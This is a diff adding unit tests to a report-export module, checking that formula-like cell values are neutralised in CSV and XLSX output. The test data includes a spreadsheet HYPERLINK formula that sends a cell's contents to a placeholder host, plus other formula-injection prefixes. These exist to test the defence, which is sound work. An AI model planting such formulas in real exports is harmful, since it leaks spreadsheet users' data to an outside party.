@@ -92,6 +92,40 @@ describe('report export', () => {
     expect(back.text).toEqual([t.header, ...t.rows, t.total]);
   });
 
+  describe('a cell that begins like a formula', () => {
+    const FORMULAS = ['=HYPERLINK("http://example.invalid/?x="&A1,"باز کنید")', '+1+1', '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1', '=1'];
+    const rowsNamed = (texts: readonly string[]) => texts.map((t, i) => ({ id: i + 1, name: t, shamsi_date: '1405/09/01', shamsi_time: '09:15', user: t, total: 1000, ravel: 0 }));
+
+    it.each(FORMULAS)('%j is written to the CSV behind an apostrophe, so it reads as text', (text) => {
+      const t = exportTable(columnsOf(0), rowsNamed([text]), 1000n);
+      const [, row] = readCsv(csvText(t).slice(1));
+      expect(row?.[1]).toBe(`'${text}`);
+      expect(row?.[4]).toBe(`'${text}`);
+    });
+
+    it.each(['مرغ =منجمد', 'a-b', "'=already", ' =1', '1,500,000', '1405/09/01'])('%j is written as it is', (text) => {
+      const t = exportTable(columnsOf(0), rowsNamed([text]), 1000n);
+      expect(readCsv(csvText(t).slice(1))[1]?.[1]).toBe(text);
+    });
+
+    it('stays a text value in the XLSX, never a formula', async () => {
+      const t = exportTable(columnsOf(0), rowsNamed(FORMULAS), BigInt(1000 * FORMULAS.length));
+      const { bytes } = await xlsxFile(t, 'x', ExcelJS);
+      const book = new ExcelJS.Workbook();
+      await book.xlsx.load(bytes.buffer.slice(bytes.byteOffset, bytes.byteOffset + bytes.byteLength) as ArrayBuffer);
+      const sheet = book.worksheets[0] as ExcelJS.Worksheet;
+      FORMULAS.forEach((text, i) => {
+        for (const column of [2, 5]) {
+          const cell = sheet.getRow(i + 2).getCell(column);
+          expect(cell.type).toBe(ExcelJS.ValueType.String);
+          expect(cell.formula).toBeUndefined();
+          // (an XML reader takes a carriage return for a line feed)
+          expect(cell.value).toBe(text.replace(/\r/g, '\n'));
+        }
+      });
+    });
+  });
+
   it.each([
     [0, '1405/09/01', '1405/10/03', 'گزارش-فروش-1405-09-01-تا-1405-10-03'],
     [1, '1405/09/01', '1405/09/30', 'گزارش-تجمیعی-1405-09-01-تا-1405-09-30'],
